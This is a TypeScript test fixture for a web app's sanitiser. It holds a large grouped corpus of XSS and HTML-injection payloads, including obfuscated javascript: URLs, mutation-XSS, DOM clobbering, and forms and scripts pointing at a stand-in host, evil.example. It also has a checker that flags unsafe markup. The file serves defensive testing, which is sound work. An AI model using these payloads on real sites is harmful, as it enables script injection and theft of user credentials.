/**
 * The security probe's payloads: every form of hostile markup that a backend text (news, training texts,
 * chats, the agreement) or a select field's markup could carry. A payload that runs calls `__xss()`; one that
 * restyles, covers or leaves the app says so by what it leaves in the page. Every HTML path of the app runs the
 * whole corpus (html-paths.test.ts); add a path there when a screen turns markup into HTML.
 */
export interface Payload {
  group: PayloadGroup;
  html: string;
}

export type PayloadGroup =
  | 'script tag'
  | 'handler'
  | 'script URL'
  | 'SVG and MathML'
  | 'SVG icon'
  | 'mutation'
  | 'style'
  | 'form'
  | 'meta and base'
  | 'clobbering';

/** Globals the app and its outside services read; no text may put an element in their place. */
export const CLOBBER_TARGETS = [
  'gtag',
  'ym',
  'dataLayer',
  'grecaptcha',
  'cordova',
  'store',
  'app',
  'ymaps',
  '__xss',
] as const;

const TAB = '\t';
const LF = '\n';
const CR = '\r';
const SOH = '\x01';
const VT = '\x0b';
const FF = '\x0c';

const scriptTags = [
  '<script>__xss()</script>',
  '<SCRIPT>__xss()</SCRIPT>',
  '<p>Новость</p><script>__xss()</script>',
  '<script src="data:text/javascript,__xss()"></script>',
  '<script src=//evil.example/x.js></script>',
  '<scr<script>ipt>__xss()</scr</script>ipt>',
  '<script/x>__xss()</script>',
  '<<script>__xss()//<</script>',
  '<script type="module">__xss()</script>',
  '"><script>__xss()</script>',
  '<template><script>__xss()</script></template>',
  '<div><script>/*<![CDATA[*/__xss()/*]]>*/</script></div>',
];

const handlers = [
  '<img src=x onerror=__xss()>',
  '<img src="x" onerror="__xss()">',
  '<IMG SRC=x ONERROR=__xss()>',
  '<img src=x oNeRrOr=__xss()>',
  '<img src=x onerror=&#95;&#95;xss()>',
  '<img/src=x/onerror=__xss()>',
  `<img src="x"${LF}onerror="__xss()">`,
  `<img src=x${FF}onerror=__xss()>`,
  '<img src=x onload=__xss()>',
  '<img src=x:x onerror=__xss()//>',
  '<body onload=__xss()>',
  '<body onpageshow=__xss()>',
  '<div onmouseover="__xss()">наведите</div>',
  '<a href="#" onclick="__xss()">нажмите</a>',
  '<p onclick=__xss()>нажмите</p>',
  '<span onpointerenter=__xss()>x</span>',
  '<details open ontoggle=__xss()><summary>x</summary></details>',
  '<video><source onerror=__xss()></video>',
  '<audio src=x onerror=__xss()></audio>',
  '<marquee onstart=__xss()>x</marquee>',
  '<div style="animation-name:spin" onanimationstart=__xss()>x</div>',
  '<table><tr><td onmouseover=__xss()>x</td></tr></table>',
  '<div tabindex=1 onfocusin=__xss()>x</div>',
  '<object data=x onerror=__xss()></object>',
  '<iframe onload=__xss()></iframe>',
  '<p id=x tabindex=1 onfocus=__xss() autofocus>x</p>',
  "<img src=x onerror=\"window['__x'+'ss']()\">",
];

const scriptUrls = [
  '<a href="javascript:__xss()">x</a>',
  '<a href="JaVaScRiPt:__xss()">x</a>',
  '<a href=" javascript:__xss()">x</a>',
  `<a href="java${TAB}script:__xss()">x</a>`,
  `<a href="java${LF}script:__xss()">x</a>`,
  `<a href="java${CR}script:__xss()">x</a>`,
  `<a href="${SOH}javascript:__xss()">x</a>`,
  `<a href="javascript${TAB}:__xss()">x</a>`,
  `<a href="${VT}javascript:__xss()">x</a>`,
  '<a href="&#106;avascript:__xss()">x</a>',
  '<a href="&#x6A;avascript:__xss()">x</a>',
  '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058__xss()">x</a>',
  '<a href="javascript&colon;__xss()">x</a>',
  '<a href="javascript&#58;__xss()">x</a>',
  '<a href="jav&#x09;ascript:__xss()">x</a>',
  '<a href="jav&#x0A;ascript:__xss()">x</a>',
  '<a href="&#x20;javascript:__xss()">x</a>',
  '<a href="  &#14;  javascript:__xss()">x</a>',
  '<a href="javas&#99;ript:__xss()">x</a>',
  '<a href="jAvAsCrIpT&colon;__xss()">x</a>',
  '<a href="javascript://%0a__xss()">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html,<script>__xss()</script>">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5fX3hzcygpPC9zY3JpcHQ+">x</a>',
  '<a href="file:///etc/passwd">x</a>',
  '<a href="intent://x#Intent;scheme=javascript;end">x</a>',
  '<img src="javascript:__xss()">',
  '<img src="data:text/html,<script>__xss()</script>">',
  '<iframe src="javascript:__xss()"></iframe>',
  '<area href="javascript:__xss()">',
  '<a xlink:href="javascript:__xss()">x</a>',
  '<table background="javascript:__xss()"><tr><td>x</td></tr></table>',
];

const svgAndMathMl = [
  '<svg onload=__xss()>',
  '<svg><script>__xss()</script></svg>',
  '<svg><style>body{display:none}</style></svg>',
  '<p>Текст</p><svg><style>*{visibility:hidden}</style></svg>',
  '<svg><a xlink:href="javascript:__xss()"><text x="20" y="20">x</text></a></svg>',
  '<svg><animate onbegin=__xss() attributeName=x dur=1s></svg>',
  '<svg><set attributeName="onload" to="__xss()"/></svg>',
  '<svg><foreignObject><img src=x onerror=__xss()></foreignObject></svg>',
  '<svg><image href=x onerror=__xss()></svg>',
  '<svg><a><animate attributeName="href" values="javascript:__xss()"/><text x="20" y="20">x</text></a></svg>',
  "<svg><use href=\"data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='x' onerror='__xss()'/&gt;&lt;/svg&gt;#x\"/></svg>",
  '<svg><desc><img src=x onerror=__xss()></desc></svg>',
  '<math href="javascript:__xss()">x</math>',
  '<math><maction actiontype="statusline" xlink:href="javascript:__xss()">x</maction></math>',
  '<math><mi xlink:href="data:x,<script>__xss()</script>">x</mi></math>',
];

// Aimed at a drawing of shapes, as an icon may be: handlers on the shapes, outside documents, links, foreign
// markup, paints and styles that load an address, and animations that set an attribute.
const svgIcons = [
  '<svg viewBox="0 0 24 24"><path d="M0 0h24v24H0z" onclick="__xss()"/></svg>',
  '<svg><circle r="5" onmouseover=__xss()></circle></svg>',
  '<svg><g onload="__xss()"><path d="M0 0h5v5z"/></g></svg>',
  '<svg><use href="https://evil.example/sprite.svg#icon"/></svg>',
  '<svg><use xlink:href="data:image/svg+xml;base64,PHN2ZyBpZD0neCcgeG1sbnM9J2h0dHA6Ly93d3cudzMub3JnLzIwMDAvc3ZnJz48aW1hZ2UgaHJlZj0neCcgb25lcnJvcj0nX194c3MoKScvPjwvc3ZnPg==#x"/></svg>',
  '<svg><image href="https://evil.example/track.png"/></svg>',
  '<svg><a href="javascript:__xss()"><rect width="10" height="10"/></a></svg>',
  '<svg><a href="https://evil.example"><path d="M0 0h5v5z"/></a></svg>',
  '<svg><rect width="5" height="5" href="javascript:__xss()" xlink:href="javascript:__xss()"/></svg>',
  '<svg><foreignObject width="100" height="100"><iframe src="https://evil.example"></iframe></foreignObject></svg>',
  '<svg><foreignObject><p onclick="__xss()">x</p></foreignObject></svg>',
  '<svg><path d="M0 0h5v5z" fill="url(https://evil.example/paint.svg#p)"/></svg>',
  '<svg><rect width="5" height="5" style="fill:url(//evil.example/x);position:fixed"/></svg>',
  '<svg><style>@import url(//evil.example/x.css)</style><rect width="5" height="5"/></svg>',
  '<svg><animate attributeName="onclick" to="__xss()"/><rect width="5" height="5"/></svg>',
  '<svg><rect width="5" height="5"><set attributeName="onmouseover" to="__xss()"/></rect></svg>',
  '<svg><script href="data:text/javascript,__xss()"/></svg>',
  '<svg><filter id="f"><feImage href="https://evil.example/x.png"/></filter><rect filter="url(#f)" width="5"/></svg>',
  '<svg><pattern id="p"><image href="x" onerror="__xss()"/></pattern></svg>',
  '<svg><textPath href="https://evil.example/x">x</textPath></svg>',
  '<svg><handler type="text/javascript">__xss()</handler></svg>',
  '<svg><rect id="gtag" width="5" height="5"/><circle name="ymaps" r="2"/></svg>',
  '<svg><rect class="loader-cover stop-scroll" width="5" height="5"/></svg>',
];

const mutations = [
  '<noscript><p title="</noscript><img src=x onerror=__xss()>"></noscript>',
  '<math><mtext><table><mglyph><style><img src=x onerror=__xss()>',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=__xss()&gt;">',
  '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=__xss() src>">',
  '<svg></p><style><a id="</style><img src=1 onerror=__xss()>">',
  '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=__xss() src=1>"></path></textarea></mtext></svg></mglyph></mi></math>',
  '<xmp><img src=x onerror=__xss()></xmp>',
  '<noembed><img title="</noembed><img src onerror=__xss()>"></noembed>',
  '<noframes><img title="</noframes><img src onerror=__xss()>"></noframes>',
  '<iframe><img title="</iframe><img src onerror=__xss()>"></iframe>',
  '<textarea><img title="</textarea><img src onerror=__xss()>"></textarea>',
  '<title><img title="</title><img src onerror=__xss()>"></title>',
  '<style><img title="</style><img src onerror=__xss()>"></style>',
  '<!--<img src="--><img src=x onerror=__xss()//">',
  '<![CDATA[><img src=x onerror=__xss()>]]>',
  '<?xml-stylesheet href="javascript:__xss()"?><p>x</p>',
  '<a href="x" title="<img src=x onerror=__xss()>">t</a>',
  '<div id="x"></div><template><img src=x onerror=__xss()></template>',
];

const styles = [
  '<style>body{display:none}</style><p>Текст</p>',
  '<p>x</p><style>body{display:none}</style>',
  '<p>x</p><style>@import url(//evil.example/x.css)</style>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:red;z-index:9999">covered</div>',
  '<div style="position: absolute; inset: 0">x</div>',
  '<div style="POSITION:FIXED">x</div>',
  '<div style="pos\\ition:fixed">x</div>',
  '<div style="color:red;pos/**/ition:fixed">x</div>',
  '<p style="background-image:url(//evil.example/track.png)">x</p>',
  '<p style="background:url(javascript:__xss())">x</p>',
  '<p style="color:red;background:url(\'//evil.example/x\')">x</p>',
  '<p style="width:expression(__xss())">x</p>',
  '<p style="behavior:url(x.htc)">x</p>',
  '<p style="-moz-binding:url(x.xml#xss)">x</p>',
  '<p style="margin-top:-9999px">x</p>',
  '<p style="transform:translate(-100vw)">x</p>',
  '<div style="z-index:99999;position:relative;top:-500px">x</div>',
  '<p style="@import \'//evil.example/x.css\'">x</p>',
  '<link rel="stylesheet" href="//evil.example/x.css">',
  '<p class="loader-cover stop-scroll">x</p>',
];

const forms = [
  '<form action="https://evil.example/steal"><input name="phone"><button>Отправить</button></form>',
  '<form method=post action=//evil.example><input type=password name=code></form>',
  '<button formaction="https://evil.example">x</button>',
  '<input type="image" src=x formaction="https://evil.example">',
  '<isindex action="javascript:__xss()" type=image>',
  '<form id="f"></form><button form="f" formaction="javascript:__xss()">x</button>',
  '<input onfocus=__xss() autofocus>',
  '<select autofocus onfocus=__xss()><option>x</option></select>',
  '<textarea autofocus onfocus=__xss()>x</textarea>',
  '<keygen autofocus onfocus=__xss()>',
  '<label>x<input type=checkbox></label>',
];

const metaAndBase = [
  '<meta http-equiv="refresh" content="0;url=javascript:__xss()">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<meta http-equiv="Content-Security-Policy" content="default-src *">',
  '<meta charset="x-imap4-modified-utf7">',
  '<base href="https://evil.example/">',
  '<base target="_blank">',
  '<link rel="import" href="https://evil.example/x.html">',
  '<link rel="prefetch" href="https://evil.example/">',
  '<object data="javascript:__xss()"></object>',
  '<embed src="javascript:__xss()">',
  '<iframe src="https://evil.example"></iframe>',
  '<iframe srcdoc="<script>__xss()</script>"></iframe>',
  '<frameset><frame src="javascript:__xss()"></frameset>',
  '<portal src="https://evil.example"></portal>',
];

const clobbering = [
  '<img name="gtag">',
  '<img id="gtag">',
  '<form name="dataLayer"><input name="push"></form>',
  '<a id="ym" href="x">x</a>',
  '<div id="grecaptcha"></div>',
  '<img name="cordova">',
  '<a id="grecaptcha"></a><a id="grecaptcha" name="render" href="javascript:__xss()">x</a>',
  '<embed name="store">',
  '<img id="app">',
  '<img name="cookie">',
  '<img name="getElementById">',
  '<img name="createElement">',
  '<iframe name="__xss"></iframe>',
  '<form><input name="attributes"><input name="nodeName"></form>',
  '<img name="ymaps" id="ymaps">',
];

function grouped(group: PayloadGroup, list: string[]): Payload[] {
  return list.map((html) => ({ group, html }));
}

export const XSS_CORPUS: readonly Payload[] = [
  ...grouped('script tag', scriptTags),
  ...grouped('handler', handlers),
  ...grouped('script URL', scriptUrls),
  ...grouped('SVG and MathML', svgAndMathMl),
  ...grouped('SVG icon', svgIcons),
  ...grouped('mutation', mutations),
  ...grouped('style', styles),
  ...grouped('form', forms),
  ...grouped('meta and base', metaAndBase),
  ...grouped('clobbering', clobbering),
];

/** Elements that can run, load, post, restyle or redirect; none may be left in shown markup. */
export const FORBIDDEN_ELEMENTS = [
  ...['script', 'style', 'link', 'meta', 'base', 'svg', 'math', 'template', 'noscript', 'iframe', 'frame'],
  ...['frameset', 'object', 'embed', 'applet', 'portal', 'form', 'input', 'button', 'select', 'textarea'],
  ...['option', 'isindex', 'keygen', 'label', 'video', 'audio', 'source', 'marquee', 'xmp', 'noembed'],
  ...['noframes', 'title', 'details', 'area', 'body'],
];

/** Attributes that carry an address, and the schemes none of them may hold. */
const URL_ATTRIBUTES = ['href', 'src', 'xlink:href', 'action', 'formaction', 'data', 'background', 'poster'];
const SCRIPT_SCHEMES = /^(javascript|vbscript|file|intent|data:(?!image\/))/i;
// eslint-disable-next-line no-control-regex -- what browsers drop from an address before reading its scheme
const SPACES_AND_CONTROLS = /[\u0000-\u0020\u00a0\u1680\u180e\u2000-\u2029\u205f\u3000]/g;

/** Style words that move an element out of its box or load an address. */
const UNSAFE_STYLE = /position|url\s*\(|@import|expression|behavior|binding|transform|inset|z-index|-\d/i;

/** What an icon's drawing may hold: shapes, which draw and do nothing else. */
const DRAWING_ELEMENTS = ['svg', 'g', 'path', 'circle', 'ellipse', 'line', 'polyline', 'polygon', 'rect'];
const SVG_NAMESPACE = 'http://www.w3.org/2000/svg';

/** What is wrong with an element of a drawing besides what is wrong anywhere: any other element, a link, a paint. */
function drawingFindings(element: Element): string[] {
  const tag = element.localName;
  const findings = DRAWING_ELEMENTS.includes(tag.toLowerCase()) ? [] : [`<${tag}> is left in a drawing`];
  for (const { name, value } of element.attributes) {
    if (/href$/i.test(name)) findings.push(`<${tag} ${name}> links`);
    if (/url\s*\(/i.test(value)) findings.push(`<${tag} ${name}="${value}"> points at an address`);
  }
  return findings;
}

/**
 * What is wrong with markup as the page holds it: each finding names the element and why. Empty when the
 * markup can only show. With `drawing`, the markup is an icon, which may be an SVG drawing of shapes.
 */
export function unsafeFindings(root: Element, { drawing = false } = {}): string[] {
  const findings: string[] = [];
  for (const element of root.querySelectorAll('*')) {
    const tag = element.localName;
    // a drawing's own elements are judged as a drawing's
    const judgedAsDrawing = drawing && element.namespaceURI === SVG_NAMESPACE;
    if (FORBIDDEN_ELEMENTS.includes(tag) && !judgedAsDrawing) findings.push(`<${tag}> is left`);
    if (judgedAsDrawing) findings.push(...drawingFindings(element));
    for (const { name, value } of element.attributes) {
      const plain = value.replace(SPACES_AND_CONTROLS, '');
      if (name.startsWith('on')) findings.push(`<${tag} ${name}> can run`);
      if (URL_ATTRIBUTES.includes(name) && SCRIPT_SCHEMES.test(plain))
        findings.push(`<${tag} ${name}="${value}"> leads to a script or a document`);
      if (['action', 'formaction', 'srcdoc', 'form', 'target', 'class'].includes(name))
        findings.push(`<${tag} ${name}> is left`);
      if (name === 'style' && UNSAFE_STYLE.test(value)) findings.push(`<${tag} style="${value}"> is left`);
      if ((name === 'id' || name === 'name') && !value.startsWith('user-content-'))
        findings.push(`<${tag} ${name}="${value}"> can shadow a global`);
    }
  }
  return findings;
}
